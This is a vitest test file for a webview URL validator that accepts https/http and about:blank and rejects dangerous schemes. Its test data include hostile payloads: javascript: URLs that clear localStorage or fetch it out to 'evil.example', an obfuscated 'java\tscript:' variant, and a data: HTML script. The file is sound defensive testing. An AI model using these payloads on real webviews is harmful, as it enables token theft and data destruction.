import { describe, expect, it } from 'vitest';
import { isLoadableWebAddress, schemeForLog } from './webAddress';

describe('the addresses the web page loads', () => {
  it.each([
    ['https://quon.example/event?x=1', true],
    ['http://127.0.0.1:8787/webview-test/own', true],
    ['  HTTPS://Quon.Example/  ', true],
    ['about:blank', true],
    ['ABOUT:BLANK', true],
    ['javascript:alert(1)', false],
    ['JavaScript:parent.localStorage.clear()', false],
    [' javascript:void(0)', false],
    ['java\tscript:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['blob:https://quon.example/5b1f', false],
    ['file:///data/data/app/shared_prefs.xml', false],
    ['about:srcdoc', false],
    ['about:blank#x', false],
    ['content://media/external/1', false],
    ['intent://scan#Intent;scheme=zxing;end', false],
    ['xhsdiscover://item/1', false],
    ['//evil.example/x', false],
    ['/webview-test/own', false],
    ['https://', false],
    ['', false],
  ])('%s → %s', (address, loadable) => {
    expect(isLoadableWebAddress(address)).toBe(loadable);
  });

  it.each([
    ['javascript:fetch("https://evil.example/?t="+localStorage.x)', 'javascript:'],
    ['DATA:text/html;base64,PHNjcmlwdD4=', 'data:'],
    ['no scheme at all', '(none)'],
  ])('logs only the scheme of %s', (address, logged) => {
    expect(schemeForLog(address)).toBe(logged);
  });
});
